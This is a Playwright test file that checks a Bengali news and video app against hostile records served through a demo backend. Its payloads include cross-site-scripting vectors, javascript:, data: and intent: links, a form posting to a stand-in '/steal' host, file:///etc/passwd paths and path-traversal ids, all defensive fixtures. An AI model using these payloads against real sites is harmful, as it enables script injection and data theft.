// Records made to harm: article HTML that tries to run code or cover the app,
// texts with control characters, right-to-left marks and no end, and addresses
// that point elsewhere. Served over the demo backend's record faults, so the
// demo data itself stays as it is.
import {
  clearFaults,
  expect,
  type Page,
  provokes,
  type Request,
  setFault,
  test,
  framesDrawn,
  logCount,
} from './support';

import { articlesNewestFirst } from '../demo-backend/data/articles';
import { categoryVideos, reels, sortVideos, videoJson, type DemoVideo } from '../demo-backend/data/videos';
import {
  card,
  openNewsTab,
  overflowingBoxes,
  shown,
  spinnersOnScreen,
  startApp,
  watchErrors,
  watchOpenRequests,
} from './faultSupport';

/**
 * The overflow checks measure against this number and the document's scroll width may not exceed
 * it, so it has to agree with the viewport the tests run in.
 */
const WIDTH = 400;
/**
 * This one article is replaced by id through DETAILS and tapped by its heading, so its card has to
 * be on the list that openNewsTab shows.
 */
const newest = articlesNewestFirst[0];
const DETAILS = `/news/api/v1/content-details/${newest.id}`;

/** Control characters, bidirectional overrides and marks, and a zero-width joiner. */
const TRICKY = '\u0000\u0007\u001b[31m\u202e\u200f\u2066\u200d';
/**
 * Without a space in it the text offers no ordinary place to break a line, so it tests width.
 * LONG_TEXT below has spaces and wraps, so it tests height and clamping instead.
 */
const LONG_WORD = 'ক'.repeat(3000);
const LONG_TEXT = 'দীর্ঘ শিরোনাম '.repeat(400);
/**
 * The host lies in a range reserved for documentation, so it belongs to nobody, and guardTraffic
 * refuses it by its hostname before any connection is made.
 */
const ELSEWHERE = 'http://203.0.113.9/picture.png';

type Json = Record<string, unknown>;

/** Everything the page asks for, with addresses off this machine refused before they leave it. */
async function guardTraffic(page: Page): Promise<{ elsewhere: string[]; schemes: string[] }> {
  // Both lists are handed back empty and fill while the page runs. Callers must therefore call
  // this before the app starts and read the lists only after the last step.
  const seen = { elsewhere: [] as string[], schemes: [] as string[] };
  // The route sits on the context, so a page opened by the app is covered as well. The hostname is
  // compared literally: the app must be served from exactly this one, as even another name for the
  // same machine would be refused.
  await page.context().route(
    (url) => url.hostname !== '127.0.0.1',
    (route) => {
      seen.elsewhere.push(route.request().url());
      return route.abort();
    },
  );
  // Requests with an unusual scheme are noted here apart from the hostname rule. The list names
  // the permitted schemes, so an intent: or file: request is recorded without being foreseen.
  page.on('request', (request: Request) => {
    const { protocol } = new URL(request.url());
    if (!['http:', 'https:', 'blob:', 'data:'].includes(protocol)) seen.schemes.push(request.url());
  });
  return seen;
}

/** Whatever an article could have run in the app's page leaves a mark here. */
const harm = (appOrigin: string): string =>
  [
    '<script>window.__harm = "script"</script>',
    '<img src="x" onerror="window.__harm = \'onerror\'">',
    '<svg onload="window.__harm = \'svg\'"><a href="javascript:window.__harm=\'svg link\'"><text y="20">svg</text></a></svg>',
    '<a id="js" href="javascript:window.__harm = \'javascript link\'">জাভাস্ক্রিপ্ট</a>',
    '<a id="jsx" href=" \tjava&#x09;script:window.__harm = \'hidden scheme\'">লুকানো</a>',
    '<a id="data" href="data:text/html,<script>opener.__harm=\'data\'</script>">ডেটা</a>',
    '<a id="intent" href="intent://scan/#Intent;scheme=zxing;package=com.example;end">ইনটেন্ট</a>',
    // Frames of the app's own origin or of inline documents could act as the app; a frame of another
    // site (a video embed) may stay, sandboxed in its own origin.
    '<iframe srcdoc="<script>parent.__harm=\'srcdoc\'</script>"></iframe><iframe src="/__faults"></iframe>',
    `<iframe src="${appOrigin}/"></iframe>` + '<iframe src="javascript:parent.__harm=\'frame\'"></iframe>',
    '<iframe src="http://203.0.113.9/embed" srcdoc="<script>parent.__harm=\'embed\'</script>" sandbox="allow-top-navigation allow-popups"></iframe>',
    '<object data="data:text/html,<script>parent.__harm=1</script>"></object><embed src="x.swf">',
    '<form action="http://203.0.113.9/steal" method="post"><input name="q" value="x"><button id="send">পাঠান</button></form>',
    '<meta http-equiv="refresh" content="0;url=http://203.0.113.9/"><base href="http://203.0.113.9/">',
    '<link rel="stylesheet" href="http://203.0.113.9/x.css"><style>body{display:none}</style>',
    '<p style="width:5000px">চওড়া</p><img src="http://127.0.0.1/media/x.png" width="4000" height="10">',
    `<pre>${'প্রশস্ত'.repeat(300)}</pre><table><tr>${'<td>ঘর</td>'.repeat(200)}</tr></table>`,
    `<p>${LONG_WORD}</p><p>${TRICKY}লেখা${TRICKY}</p>`,
  ].join('');

/**
 * Starts from the real record and overwrites single fields, so the app still receives the shape it
 * expects and any failure comes from the values.
 */
function hostileArticle(original: Json, appOrigin: string): Json {
  const data = original.data as Json;
  // The first related item gets the unbreakable heading; the rest keep their own behind the
  // control characters. Pictures cycle by index: 0 another host, 1 a script address, 2 a file, 3
  // another host again.
  const related = (original.relatedNews as Json[]).map((item, index) => ({
    ...item,
    ContentHeading: index === 0 ? LONG_WORD : `${TRICKY}${item.ContentHeading as string}`,
    ImageSmPath: [ELSEWHERE, 'javascript:window.__harm="picture"', 'file:///etc/passwd'][index % 3],
  }));
  // The writer's name is replaced both in data and in writerInfo, whichever of them a screen
  // reads. The second body holds the covering block, then 6000 div and span pairs, which is 12,000
  // nested elements, and then 30,000 paragraphs.
  return {
    ...original,
    data: {
      ...data,
      ContentHeading: `${TRICKY}${LONG_WORD}${TRICKY}`,
      CategoryName: `${TRICKY}${LONG_TEXT}`,
      WriterName: `${TRICKY}${LONG_WORD}`,
      ImageBgPath: 'javascript:window.__harm="lead picture"',
      ImageBgPathCaption: LONG_TEXT,
      Tags: `${TRICKY}ট্যাগ,${LONG_WORD},\u202eউল্টো`,
      Initial: LONG_WORD,
      fullUrl: 'javascript:window.__harm="share"',
      details_first_pragraph: harm(appOrigin),
      // Nested far deeper than any parser's stack, then long.
      // A block that would cover the whole app, were it not held inside its paragraph.
      details_other_pragraph: `<div style="position:fixed;inset:0;z-index:99999;background:red">ঢাকনা</div>${'<div><span>'.repeat(6000)}গভীর${'</span></div>'.repeat(6000)}${'<p>অনুচ্ছেদ</p>'.repeat(30_000)}`,
    },
    writerInfo: { ...(original.writerInfo as Json), WriterName: `${TRICKY}${LONG_WORD}` },
    relatedNews: related,
  };
}

// Faults live in the backend and outlast the page, so a fault left behind would feed the next
// test. The hook also runs after a failed test.
test.afterEach(async ({ request }) => clearFaults(request));

test('a hostile article runs nothing, opens nothing, and stays inside the screen', async ({ page, request }) => {
  test.slow();
  const errors = watchErrors(page);
  const traffic = await guardTraffic(page);
  const dialogs: string[] = [];
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  const popups: string[] = [];
  page.context().on('page', (opened) => popups.push(opened.url()));

  const original = (await (await request.get(DETAILS)).json()) as Json;
  await setFault(request, DETAILS, {
    body: hostileArticle(original, new URL(test.info().project.use.baseURL ?? '').origin),
  });
  const tab = await openNewsTab(page);
  await card(tab, newest.heading).click();
  // The page's own address is the app's address of the article; nothing in its body moves it.
  await expect.poll(() => new URL(page.url()).pathname).toBe(`/news/article/${newest.id}`);
  const appUrl = page.url();
  const details = shown(page, 'detailsScreen');
  await expect(details.getByTestId('articleHeading')).toContainText('কককক');
  await expect(details.getByTestId('articleOtherParagraphs')).toContainText('গভীর');

  const body = details.getByTestId('articleFirstParagraph');
  // Nothing of the kind reached the document.
  for (const selector of [
    'script',
    'object',
    'embed',
    'form',
    'input',
    'meta',
    'base',
    'link',
    'style:not(:first-child)',
  ])
    await expect(body.locator(selector), selector).toHaveCount(0);
  expect(
    await body
      .locator('*')
      .evaluateAll((elements) =>
        elements.flatMap((element) =>
          [...element.attributes]
            .filter((a) => a.name.startsWith('on') || /^\s*(javascript|data):/i.test(a.value))
            .map((a) => `${element.tagName} ${a.name}`),
        ),
      ),
  ).toEqual([]);
  const frames = await body
    .locator('iframe')
    .evaluateAll((elements) =>
      elements.map((element) => [
        element.getAttribute('src'),
        element.getAttribute('sandbox'),
        element.hasAttribute('srcdoc'),
      ]),
    );
  expect(frames).toEqual([['http://203.0.113.9/embed', 'allow-scripts allow-same-origin allow-presentation', false]]);

  // Taps on the hostile links change nothing: no code, no new page, no navigation.
  for (const name of ['জাভাস্ক্রিপ্ট', 'লুকানো', 'ডেটা', 'ইনটেন্ট']) {
    await body.getByText(name, { exact: true }).click();
  }
  const shared = (line: string) => line.startsWith('Share tapped: ');
  const sharedBefore = await logCount(page, shared);
  await details.getByRole('button', { name: 'শেয়ার করুন' }).click();
  // The share is handled after the taps before it: by then they have all had their effect.
  await expect.poll(() => logCount(page, shared)).toBeGreaterThan(sharedBefore);
  await framesDrawn(page);
  expect(await page.evaluate(() => (window as { __harm?: unknown }).__harm)).toBeUndefined();
  expect(dialogs).toEqual([]);
  expect(popups).toEqual([]);
  expect(page.url()).toBe(appUrl);

  // The fixed block is clipped to the body: the tab bar is still there to tap.
  const tabBar = await page.getByTestId('tabBar').boundingBox();
  if (tabBar === null) throw new Error('no tab bar');
  expect(
    await page.evaluate(
      ([x, y]) => document.elementFromPoint(x, y)?.closest('[data-testid="tabBar"]') !== null,
      [tabBar.x + tabBar.width / 2, tabBar.y + tabBar.height / 2],
    ),
  ).toBe(true);
  expect(await overflowingBoxes(details, WIDTH)).toEqual([]);
  expect(await page.evaluate(() => document.documentElement.scrollWidth)).toBeLessThanOrEqual(WIDTH);

  // Addresses of other schemes are never fetched; the only other host is refused here.
  expect(traffic.schemes).toEqual([]);
  expect(traffic.elsewhere.every((url) => url.startsWith('http://203.0.113.9/'))).toBe(true);
  expect(errors).toEqual([]);

  // The hostile tag opens its list like any other.
  await details.getByRole('button', { name: '\u202eউল্টো' }).click();
  await expect(shown(page, 'tagNewsScreen').getByTestId('listHeading')).toBeVisible();
  expect(await overflowingBoxes(shown(page, 'tagNewsScreen'), WIDTH)).toEqual([]);
});

test('hostile list records: endless headings, control characters, other hosts and schemes', async ({
  page,
  request,
}) => {
  const errors = watchErrors(page);
  const traffic = await guardTraffic(page);
  const latestPage = (await (await request.get('/news/api/v1/contents?page=1&limit=20&type=latest')).json()) as {
    data: { data: Json[] };
  };
  // Headings cycle by three and pictures by five, so the first fifteen records hold every pairing.
  // Index 1, for example, has the long text, a script address and the largest integer a number
  // holds exactly.
  const items = latestPage.data.data.map((item, index) => ({
    ...item,
    ContentHeading: [LONG_WORD, LONG_TEXT, `${TRICKY}${item.ContentHeading as string}${TRICKY}`][index % 3],
    ImageSmPath: [ELSEWHERE, 'javascript:window.__harm=1', 'file:///etc/passwd', 'data:text/html,<b>x</b>', ''][
      index % 5
    ],
    ContentID: index === 1 ? Number.MAX_SAFE_INTEGER : item.ContentID,
  }));
  // Only the inner list is swapped; the fields around it keep their real values.
  await setFault(request, '/news/api/v1/contents', {
    body: { ...latestPage, data: { ...latestPage.data, data: items } },
  });
  const categories = (await (await request.get('/news/api/v1/category')).json()) as { data: Json[] };
  await setFault(request, '/news/api/v1/category', {
    body: {
      ...categories,
      data: categories.data.map((category, index) => ({
        ...category,
        CategoryName: index === 0 ? LONG_WORD : `${TRICKY}${category.CategoryName as string}`,
      })),
    },
  });

  const tab = await openNewsTab(page);
  const list = tab.getByTestId('newsList');
  // Waits for a card first, as an empty list would have nothing to overflow.
  await expect(list.getByTestId('newsCard').first()).toBeVisible();
  expect(await overflowingBoxes(tab, WIDTH)).toEqual([]);
  // Index 2 is the first record whose heading carries the override character, so it shows that the
  // hostile text really reached the screen.
  await expect(tab.getByTestId('newsCard').nth(2)).toContainText('\u202e');

  await tab.getByTestId('categoryMenu').click();
  const menu = page.getByTestId('categoryMenuList');
  // The menu has one entry more than there are category records.
  await expect(menu.getByRole('menuitem')).toHaveCount(categories.data.length + 1);
  expect(await overflowingBoxes(menu, WIDTH)).toEqual([]);
  await page.keyboard.press('Escape');

  expect(await page.evaluate(() => (window as { __harm?: unknown }).__harm)).toBeUndefined();
  expect(traffic.schemes).toEqual([]);
  expect(traffic.elsewhere.every((url) => url.startsWith('http://203.0.113.9/'))).toBe(true);
  expect(errors).toEqual([]);
});

// ---- the video side and push ----------------------------------------------------

const HOME_TAB = 0;
/**
 * The tab numbers complete two test ids: tabItem- for the button in the bar and tab- for the
 * content it shows.
 */
const REELS_TAB = 2;
const GALLERY_TAB = 3;
const VIDEO = '/video/api/v1/';

function videosOf(id: number, special: boolean): DemoVideo[] {
  // Both the id and the special flag must match, so a regular and a special category with the same
  // id are not confused.
  const entry = categoryVideos.find((c) => c.category.id === id && c.category.special === special);
  if (entry === undefined) throw new Error(`demo data changed: no video category ${id}`);
  return sortVideos(entry.videos, 'latest');
}

/** Titles without end or with control characters, and ids that try to leave their path. */
const HOSTILE_IDS = ['../../__faults', '?x=1#y', `${'x'.repeat(2000)}`, '%2e%2e%2f__faults'];
/**
 * Takes at most ten records. Positions 1, 4 and 7 get a hostile id: the query, the climbing path
 * and the percent-encoded path. The others keep their real ids. Titles cycle by three and
 * descriptions alternate.
 */
function hostileVideos(videos: readonly DemoVideo[]): Json[] {
  return videos.slice(0, 10).map((video, index) => ({
    ...videoJson(video),
    title: [LONG_WORD, LONG_TEXT, `${TRICKY}${video.title}${TRICKY}`][index % 3],
    description: index % 2 === 0 ? LONG_TEXT : TRICKY,
    video_id: index % 3 === 1 ? HOSTILE_IDS[index % HOSTILE_IDS.length] : video.videoId,
  }));
}

/** The page's own requests that reached a control path of the backend. */
function watchControlPaths(page: Page): string[] {
  const hits: string[] = [];
  // The browser resolves dot segments before it sends a request, so the path seen here is the one
  // really reached. Calls made through the test's request fixture raise no page event, so setting
  // faults does not count as a hit.
  page.on('request', (r) => {
    const { pathname } = new URL(r.url());
    if (pathname.startsWith('/__faults') || pathname.startsWith('/push/send')) hits.push(r.url());
  });
  return hits;
}

test('hostile video records: endless titles, control characters and path-leaving ids on cards, reels and details', async ({
  page,
  request,
}) => {
  provokes('media look-up');
  const errors = watchErrors(page);
  const traffic = await guardTraffic(page);
  const control = watchControlPaths(page);
  const home = hostileVideos(videosOf(21, true));
  const gallery = hostileVideos(videosOf(1, false));
  // One body for every list request: home reads the special list, the gallery the regular one.
  await setFault(request, `${VIDEO}get/cdata`, {
    body: { status: true, total: 10, SpecialCategory_video_list: home, videos: gallery },
  });
  await setFault(request, `${VIDEO}get/reels`, { body: { status: true, total: 10, videos: hostileVideos(reels) } });
  await setFault(request, `${VIDEO}related-videos`, { body: hostileVideos(videosOf(2, false)).slice(0, 6) });

  await startApp(page);
  const homeTab = page.getByTestId(`tab-${HOME_TAB}`);
  await expect(homeTab.getByTestId('videoCardHome').first()).toBeVisible();
  await expect(homeTab.getByTestId('ReelCardHome')).toHaveCount(10);
  await expect(homeTab.getByTestId('videoCardHomeTitle').nth(2)).toContainText('\u202e');
  expect(await overflowingBoxes(homeTab.getByTestId('homeScreen'), WIDTH)).toEqual([]);

  await page.getByTestId(`tabItem-${REELS_TAB}`).click();
  const reelsTab = page.getByTestId(`tab-${REELS_TAB}`);
  await expect(reelsTab.getByTestId('reelTitle').first()).toBeVisible();
  expect(await overflowingBoxes(reelsTab, WIDTH)).toEqual([]);

  await page.getByTestId(`tabItem-${GALLERY_TAB}`).click();
  const galleryTab = page.getByTestId(`tab-${GALLERY_TAB}`);
  await expect(galleryTab.getByTestId('videoCardGallery')).toHaveCount(10);
  expect(await overflowingBoxes(galleryTab, WIDTH)).toEqual([]);
  await galleryTab.getByTestId('videoCardGallery').nth(1).click();
  const details = galleryTab.getByTestId('videoDetailsScreen');
  // The related record with the same (hostile) video id as the page's is the video itself: it is left out.
  await expect(details.getByTestId('videoCardRelated')).toHaveCount(5);
  expect(await overflowingBoxes(details, WIDTH)).toEqual([]);

  expect(await page.evaluate(() => (window as { __harm?: unknown }).__harm)).toBeUndefined();
  expect(control).toEqual([]);
  expect(traffic.schemes).toEqual([]);
  expect(traffic.elsewhere).toEqual([]);
  expect(errors).toEqual([]);
});

// Addresses the thumbnail service and the play lookup might hand out.
const ADDRESSES: [string, string][] = [
  ['a javascript: address', "javascript:window.__harm='media'"],
  ['a data: document', "data:text/html,<script>parent.__harm='media'</script>"],
  ['another host', 'http://203.0.113.9/media/clip.mp4'],
  ['a file address', 'file:///etc/passwd'],
  ['an intent address', 'intent://clip#Intent;scheme=http;end'],
];

for (const [name, address] of ADDRESSES) {
  test(`media lookups answering ${name}: nothing runs, nothing leaves this machine`, async ({ page, request }) => {
    provokes('media look-up');
    const errors = watchErrors(page);
    const traffic = await guardTraffic(page);
    await setFault(request, '/thumb/view/', { body: { status: true, data: address } });
    await setFault(request, `${VIDEO}play-v2/`, { body: { status: true, streamuri: address } });
    const openThumbs = watchOpenRequests(page, '/thumb/view/');
    const openStreams = watchOpenRequests(page, `${VIDEO}play-v2/`);
    const thumbAnswered = page.waitForResponse((response) => response.url().includes('/thumb/view/'));
    await startApp(page);
    const homeTab = page.getByTestId(`tab-${HOME_TAB}`);
    await expect(homeTab.getByTestId('videoCardHome').first()).toBeVisible();
    await expect(homeTab.getByTestId('ReelCardHome').first()).toBeVisible();
    await page.getByTestId(`tabItem-${REELS_TAB}`).click();
    await expect(page.getByTestId(`tab-${REELS_TAB}`).getByTestId('reelTitle').first()).toBeVisible();
    await page.getByTestId(`tabItem-${GALLERY_TAB}`).click();
    await expect(page.getByTestId(`tab-${GALLERY_TAB}`).getByTestId('videoCardGallery').first()).toBeVisible();
    // Every card's lookups answered, and what they brought drawn.
    await thumbAnswered;
    await expect.poll(() => openThumbs() + openStreams()).toBe(0);
    await framesDrawn(page);
    expect(await page.evaluate(() => (window as { __harm?: unknown }).__harm)).toBeUndefined();
    expect(traffic.schemes).toEqual([]);
    expect(traffic.elsewhere.every((url) => url.startsWith('http://203.0.113.9/'))).toBe(true);
    expect(await spinnersOnScreen(page)).toBe(0);
    expect(errors).toEqual([]);
  });
}

// Push messages are outside input too: their "id" names the article to open.
const PUSH_IDS: [string, string][] = [
  ['not a number', 'খবর'],
  ['huge', '9'.repeat(400)],
  ['a path that climbs out', '../../__faults'],
  ['a path after a real id', `${newest.id}/../../../push/send`],
  ['markup', '<img src=x onerror="window.__harm=1">'],
];

for (const [name, id] of PUSH_IDS) {
  test(`a push message whose "id" is ${name}: the tap only closes the notice`, async ({ page, request }) => {
    const errors = watchErrors(page);
    const traffic = await guardTraffic(page);
    const control = watchControlPaths(page);
    const asked: string[] = [];
    page.on('request', (r) => {
      const { pathname } = new URL(r.url());
      if (pathname.includes('content-details')) asked.push(pathname);
    });
    await startApp(page);
    const title = 'জরুরি খবর';
    await expect
      .poll(
        async () => {
          const answer = await request.post('/push/send', {
            data: { topic: 'all', data: { id }, notification: { title, body: id } },
          });
          return ((await answer.json()) as { delivered: number }).delivered;
        },
        { timeout: 20_000 },
      )
      .toBeGreaterThan(0);
    const notice = page.getByTestId('inAppNotification');
    await expect(notice).toContainText(title);
    expect(await overflowingBoxes(notice, WIDTH)).toEqual([]);
    await notice.getByRole('button', { name: `বিজ্ঞপ্তি খুলুন: ${title}` }).click();
    await expect(notice).toHaveCount(0);
    // An id that is no plain article id names no article: the tap only closes the notice.
    const homeTab = page.getByTestId(`tab-${HOME_TAB}`);
    await expect(homeTab.getByTestId('homeScreen')).toBeVisible();
    await expect(homeTab.getByTestId('detailsScreen')).toHaveCount(0);
    expect(asked).toEqual([]);
    expect(await overflowingBoxes(homeTab, WIDTH)).toEqual([]);
    expect(await page.evaluate(() => (window as { __harm?: unknown }).__harm)).toBeUndefined();
    expect(control).toEqual([]);
    expect(traffic.schemes).toEqual([]);
    expect(traffic.elsewhere).toEqual([]);
    expect(errors).toEqual([]);
  });
}
